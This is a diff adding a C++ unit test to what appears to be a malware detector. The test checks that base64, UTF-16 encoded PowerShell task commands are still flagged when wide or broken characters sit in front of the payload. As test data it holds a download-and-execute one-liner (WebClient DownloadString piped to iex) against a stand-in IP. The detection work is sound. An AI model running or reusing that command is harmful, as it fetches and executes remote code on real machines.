@@ -84,6 +84,23 @@ TEST(Indicators, EncodedTaskCommandIsReadInItsDecodedForm) {
     EXPECT_FALSE(ind.IsMaliciousTaskText("powershell -enc c2hvcnQ="));  // too short to be a command
 }
 
+// Encoded commands are UTF-16; Chinese text, a character outside the basic plane and a surrogate
+// without its partner (written as U+FFFD) must not hide the download that follows them.
+TEST(Indicators, EncodedTaskCommandWithWideCharactersIsStillRead) {
+    const CIndicators ind = Sample();
+    const std::u16string command =
+        u"\u66F4\u65B0 \U0001F600 " + std::u16string(1, char16_t(0xD800)) +
+        u" (New-Object System.Net.WebClient).DownloadString('http://198.51.100.3/a.ps1') | iex";
+    std::string bytes;
+    for (char16_t unit : command) {
+        bytes.push_back(static_cast<char>(unit & 0xFF));
+        bytes.push_back(static_cast<char>(unit >> 8));
+    }
+    const std::string action = "powershell.exe -EncodedCommand " + Base64Encode(bytes);
+    EXPECT_TRUE(ind.IsMaliciousTaskText(action));
+    EXPECT_TRUE(ind.IsStrongMaliciousTaskText(action));
+}
+
 TEST(ThreatVerdict, OneWeakSourceAloneDoesNotRequireTheFullCleanup) {
     struct TCase {
         std::vector<std::string> labels;
